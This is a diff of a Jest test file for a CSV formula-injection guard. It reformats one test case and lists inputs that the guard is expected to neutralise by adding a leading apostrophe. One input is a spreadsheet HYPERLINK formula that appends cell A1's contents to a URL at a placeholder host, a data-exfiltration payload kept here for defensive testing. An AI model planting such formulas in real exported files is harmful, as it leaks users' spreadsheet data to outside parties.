@@ -3,7 +3,10 @@ import { guardCsvText, unguardCsvText } from './csv_formula_guard';
 
 describe('guardCsvText', () => {
   it.each([
-    ['=HYPERLINK("http://x.example/?leak="&A1,"click me")', `'=HYPERLINK("http://x.example/?leak="&A1,"click me")`],
+    [
+      '=HYPERLINK("http://x.example/?leak="&A1,"click me")',
+      `'=HYPERLINK("http://x.example/?leak="&A1,"click me")`,
+    ],
     ['+91 98765', "'+91 98765"],
     ['-5', "'-5"],
     ['@SUM(A1:A2)', "'@SUM(A1:A2)"],
